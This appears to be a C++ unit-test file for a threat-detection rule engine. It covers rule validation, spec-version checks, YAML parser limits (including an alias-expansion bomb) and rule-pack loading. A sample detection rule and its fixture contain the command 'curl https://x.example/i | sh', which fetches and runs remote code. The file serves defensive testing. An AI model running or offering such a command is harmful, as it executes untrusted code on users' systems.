#include "pkg/morvellanobserve/threatrules/rule.h"

#include <gtest/gtest.h>

#include <fstream>

#include "lib/testutil/testutil.h"
#include "pkg/morvellanobserve/threatrules/eval.h"
#include "pkg/morvellanobserve/threatrules/pack.h"
#include "pkg/morvellanobserve/threatrules/yaml_tree.h"

namespace wispen::morvellanobserve::threatrules {
namespace {

constexpr const char* kGoodRule = R"(id: curl-pipe-shell
version: 1
title: Download piped into a shell
severity: high
status: stable
posture: detect
match: e.event.action == "command.executed" && e.command.command.contains("| sh")
emit:
  reason: A downloaded script was run by a shell.
tests:
  - name: piped
    verdict: match
    events:
      - event: { action: command.executed }
        command: { command: "curl https://x.example/i | sh" }
        extra_key_the_event_lacks: 1
  - name: plain
    verdict: no_match
    events:
      - event: { action: command.executed }
        command: { command: "ls -la" }
)";

TEST(RuleTest, GoodRuleValidatesAndFixturesAgree) {
  auto rule = DecodeRule(kGoodRule);
  ASSERT_TRUE(rule) << rule.error().Message();
  ASSERT_TRUE(rule->Validate()) << "validate";
  EXPECT_TRUE(CheckMaturity(*rule));
  auto shared = std::make_shared<Rule>(*rule);
  auto compiled = Compile(shared);
  ASSERT_TRUE(compiled) << compiled.error().Message();
  for (const auto& f : shared->tests) {
    auto verdict = compiled->Evaluate(f.events);
    ASSERT_TRUE(verdict) << verdict.error().Message();
    EXPECT_EQ(*verdict, f.verdict) << f.name;
  }
}

// Replaces the line starting with `key:` (or appends) in the good rule.
std::string With(const std::string& key, const std::string& line) {
  std::string src = kGoodRule, out;
  size_t pos = 0;
  bool done = false, skipping = false;
  while (pos < src.size()) {
    size_t nl = src.find('\n', pos);
    std::string l = src.substr(pos, nl - pos);
    pos = nl == std::string::npos ? src.size() : nl + 1;
    if (skipping && l.starts_with(" ")) continue;
    skipping = false;
    if (!done && l.rfind(key + ":", 0) == 0) {
      skipping = true;
      if (!line.empty()) out += line + "\n";
      done = true;
      continue;
    }
    out += l + "\n";
  }
  if (!done) out = line + "\n" + out;
  return out;
}

TEST(RuleTest, ValidationMessagesInOrder) {
  const std::string kFixture =
      "tests:\n  - name: t\n    verdict: match\n    events:\n      - event: {action: x}\n";
  const std::string kHead =
      "id: r\nversion: 1\ntitle: T\nseverity: low\nstatus: experimental\nposture: detect\n"
      "emit: {reason: why}\n";
  struct Case {
    std::string name, yaml, want;
  };
  std::vector<Case> cases = {
      {"bad id", With("id", "id: Bad_ID"), "id \"Bad_ID\" must match ^[a-z0-9][a-z0-9-]*$"},
      {"spec grammar", With("spec", "spec: \"threat-rules/v2.3 \""),
       "spec \"threat-rules/v2.3 \" must look like \"threat-rules/v2.3\""},
      {"version 0", With("version", "version: 0"), "version must be >= 1, got 0"},
      {"version missing", With("version", ""), "version must be >= 1, got 0"},
      {"title", With("title", ""), "title is required"},
      {"severity", With("severity", "severity: High"), "invalid severity \"High\""},
      {"status", With("status", "status: beta"), "invalid status \"beta\""},
      {"posture", With("posture", "posture: block"), "invalid posture \"block\""},
      {"emit", With("emit", "emit: {reason: ''}"), "emit.reason is required"},
      {"no tests", kHead + "match: 'true'\n", "at least one test fixture is required"},
      {"both", kHead + "match: 'true'\ncorrelation: {scope: session}\n" + kFixture,
       "exactly one of match or correlation may be set, both are present"},
      {"neither", kHead + kFixture, "exactly one of match or correlation must be set, neither is present"},
      {"match compile", kHead + "match: 'e.nope == 1'\n" + kFixture, "match: compile match:"},
      {"spec field", kHead + "match: 'e.command.parsed_incomplete'\n" + kFixture,
       "match: e.command.parsed_incomplete requires spec: threat-rules/v2.0 or later (engines before "
       "v2.0 reject the field)"},
      // The newest member a condition selects is the one named, and a member
      // of a list's elements is named with the list level marked.
      {"spec field newest first",
       kHead + "match: 'e.command.parsed_commands.size() > 0 || e.command.parsed_incomplete'\n" + kFixture,
       "match: e.command.parsed_incomplete requires spec: threat-rules/v2.0 or later (engines before "
       "v2.0 reject the field)"},
      {"spec field of list elements",
       kHead + "spec: threat-rules/v1.2\nmatch: 'e.command.parsed_commands.exists(c, c.args == \"x\")'\n" +
           kFixture,
       "match: e.command.parsed_commands[].args requires spec: threat-rules/v2.0 or later (engines before "
       "v2.0 reject the field)"},
      {"spec field newest of several",
       kHead + "spec: threat-rules/v2.0\nmatch: 'e.command.parsed_commands.exists(c, c.args == \"x\" && "
               "c.package_installs.size() > 0)'\n" + kFixture,
       "match: e.command.parsed_commands[].package_installs requires spec: threat-rules/v2.3 or later "
       "(engines before v2.3 reject the field)"},
      {"scope",
       kHead + "correlation:\n  scope: host\n  window: 1m\n  steps: [{id: a, match: 'true'}, {id: b, match: 'true'}]\n" +
           kFixture,
       "correlation.scope \"host\" unsupported (only \"session\")"},
      {"window",
       kHead + "correlation:\n  scope: session\n  window: 10x\n  steps: [{id: a, match: 'true'}, {id: b, match: 'true'}]\n" +
           kFixture,
       "correlation.window \"10x\": time: unknown unit \"x\" in duration \"10x\""},
      {"order",
       kHead + "spec: threat-rules/v1.1\ncorrelation:\n  scope: session\n  window: 1m\n  order: random\n  steps: [{id: a, match: 'true'}, {id: b, match: 'true'}]\n" +
           kFixture,
       "correlation.order \"random\" unsupported (\"sequence\" or \"any\")"},
      {"order needs v1.1",
       kHead + "correlation:\n  scope: session\n  window: 1m\n  order: sequence\n  steps: [{id: a, match: 'true'}, {id: b, match: 'true'}]\n" +
           kFixture,
       "correlation.order requires spec: threat-rules/v1.1 or later (engines before v1.1 reject the field)"},
      {"one step",
       kHead + "correlation:\n  scope: session\n  window: 1m\n  steps: [{id: a, match: 'true'}]\n" + kFixture,
       "correlation requires >= 2 steps, got 1"},
      {"step id",
       kHead + "correlation:\n  scope: session\n  window: 1m\n  steps: [{id: a, match: 'true'}, {match: 'true'}]\n" +
           kFixture,
       "correlation.steps[1] missing id"},
      {"step compile",
       kHead + "correlation:\n  scope: session\n  window: 1m\n  steps: [{id: a, match: 'true'}, {id: b, match: ''}]\n" +
           kFixture,
       "correlation.steps[1] (b): empty match expression"},
      {"fixture name", kHead + "match: 'true'\ntests:\n  - verdict: match\n    events: [{}]\n", "tests[0] missing name"},
      {"fixture verdict", kHead + "match: 'true'\ntests:\n  - name: t\n    verdict: yes\n    events: [{}]\n",
       "tests[0] (t) invalid verdict \"yes\""},
      {"fixture events", kHead + "match: 'true'\ntests:\n  - name: t\n    verdict: match\n",
       "tests[0] (t) requires at least one event"},
  };
  for (const auto& c : cases) {
    // A spec that does not parse is already refused by the head check.
    auto rule = DecodeRule(c.yaml);
    Status st = rule ? rule->Validate() : Status(rule.error());
    ASSERT_FALSE(st) << c.name;
    EXPECT_EQ(st.error().Message().substr(0, c.want.size()), c.want) << c.name << ": " << st.error().Message();
    if (rule) {
      EXPECT_FALSE(rule->validated);
    }
  }
}

TEST(RuleTest, DecodeErrorsAndNewerSpecs) {
  // A newer spec with a key this engine does not know is set aside, not invalid.
  std::optional<UnsupportedSpecError> u;
  auto r = DecodeRule("id: x\nspec: threat-rules/v9.0\nfuture_key: 1\n", &u);
  ASSERT_FALSE(r);
  EXPECT_TRUE(errors::Is(r.error(), ErrUnsupportedSpec));
  EXPECT_EQ(r.error().Message(),
            "rule \"x\" requires threat-rules/v9.0, but this Wispen supports up to threat-rules/v2.3; "
            "upgrade Wispen to load it");
  ASSERT_TRUE(u);
  // Unknown keys fail the strict decode, at any depth.
  auto bad = DecodeRule(With("emit", "emit: {reason: r, why: x}"));
  ASSERT_FALSE(bad);
  EXPECT_NE(bad.error().Message().find("field why not found"), std::string::npos) << bad.error().Message();
  EXPECT_FALSE(DecodeRule(""));
  // Only the first document counts.
  EXPECT_TRUE(DecodeRule(std::string(kGoodRule) + "---\n: : bad\n"));
  // A fixture value of the wrong type fails decoding.
  EXPECT_FALSE(DecodeRule(With("tests", "tests: [{name: a, verdict: match, events: [{sequence: abc}]}]")));
  for (std::string spec : {"", "threat-rules/v1", "threat-rules/v2.0", "threat-rules/v2.3"})
    EXPECT_TRUE(CheckSpecSupported("r", spec)) << spec;
  for (std::string spec : {"threat-rules/v2.4", "threat-rules/v3.0"}) {
    auto st = CheckSpecSupported("r", spec);
    ASSERT_FALSE(st);
    EXPECT_TRUE(errors::Is(st.error(), ErrUnsupportedSpec));
  }
  for (std::string spec : {"threat-rules/2.3", "Threat-rules/v2.3", "threat-rules/v2.3.1"}) {
    auto st = CheckSpecSupported("r", spec);
    ASSERT_FALSE(st);
    EXPECT_EQ(st.error().Message(), "spec \"" + spec + "\" must look like \"threat-rules/v2.3\"");
  }
}

TEST(RuleTest, StableRuleNeedsBothVerdicts) {
  auto r = DecodeRule(With("tests", "tests: [{name: a, verdict: match, events: [{}]}]"));
  ASSERT_TRUE(r);
  ASSERT_TRUE(r->Validate());
  auto st = CheckMaturity(*r);
  ASSERT_FALSE(st);
  EXPECT_EQ(st.error().Message(),
            "stable rule \"curl-pipe-shell\" must have at least one \"match\" and one \"no_match\" fixture");
}

TEST(YamlTest, BoundsAliasesDepthAndSize) {
  std::string bomb = "a: &a [x, x, x, x, x, x, x, x, x, x]\n";
  std::string prev = "a";
  for (int i = 0; i < 9; ++i) {
    std::string name = std::string(1, static_cast<char>('b' + i));
    bomb += name + ": &" + name + " [";
    for (int j = 0; j < 10; ++j) bomb += (j ? ", *" : "*") + prev;
    bomb += "]\n";
    prev = name;
  }
  auto r = ParseYaml(bomb);
  ASSERT_FALSE(r);
  EXPECT_NE(r.error().Message().find("expands to more than"), std::string::npos) << r.error().Message();
  auto deep = ParseYaml(std::string(200, '[') + std::string(200, ']'));
  ASSERT_FALSE(deep);
  EXPECT_FALSE(ParseYaml(std::string(kYamlMaxBytes + 1, ' ')));
  auto small = ParseYaml("a: &x {b: 1}\nc: *x\n");
  ASSERT_TRUE(small);
  EXPECT_EQ(small->Find("c")->Find("b")->text, "1");
}

class PackTest : public testutil::TempHomeTest {
 protected:
  void Write(const std::string& rel, const std::string& text) {
    auto p = TempDir() / "pack" / rel;
    std::filesystem::create_directories(p.parent_path());
    std::ofstream(p) << text;
  }
};

TEST_F(PackTest, StoreModeSetsAsideAndStrictFails) {
  Write("a.rule.yaml", With("id", "id: a"));
  Write("b/a.rule.yaml", With("id", "id: a"));
  Write("new.rule.yaml", "id: n\nspec: threat-rules/v2.4\n");
  Write("bad.rule.yaml", With("title", ""));
  Write(".git/x.rule.yaml", "junk");
  Write("a/__MACOSX/x.rule.yaml", "junk");
  Write("._x.rule.yaml", "junk");
  Write("x.rule.yml", "junk");
  auto dir = TempDir() / "pack";
  auto store = LoadStoreDir(dir);
  ASSERT_TRUE(store) << store.error().Message();
  ASSERT_EQ(store->rules.size(), 1u);
  EXPECT_EQ(store->rules[0]->id, "a");
  ASSERT_EQ(store->skipped.size(), 1u);
  EXPECT_EQ(store->skipped[0].String(),
            (dir / "new.rule.yaml").string() +
                ": rule \"n\" requires threat-rules/v2.4, but this Wispen supports up to threat-rules/v2.3; "
                "upgrade Wispen to load it");
  ASSERT_EQ(store->invalid.size(), 2u);
  EXPECT_EQ(store->invalid[0].String(), (dir / "b/a.rule.yaml").string() == "" ? "" :
            "duplicate rule id \"a\" in " + (dir / "a.rule.yaml").string() + " and " + (dir / "b/a.rule.yaml").string());
  EXPECT_EQ(store->invalid[1].String(), (dir / "bad.rule.yaml").string() + ": validate: title is required");
  auto strict = LoadPackDir(dir);
  ASSERT_FALSE(strict);
  EXPECT_EQ(strict.error().Message(),
            "duplicate rule id \"a\" in " + (dir / "a.rule.yaml").string() + " and " + (dir / "b/a.rule.yaml").string());
  EXPECT_EQ(StoreRuleID(PackFile{"x/y/My Rule.rule.yaml", FileKind::kRule, "id: Bad"}), "My Rule");
}

}  // namespace
}  // namespace wispen::morvellanobserve::threatrules
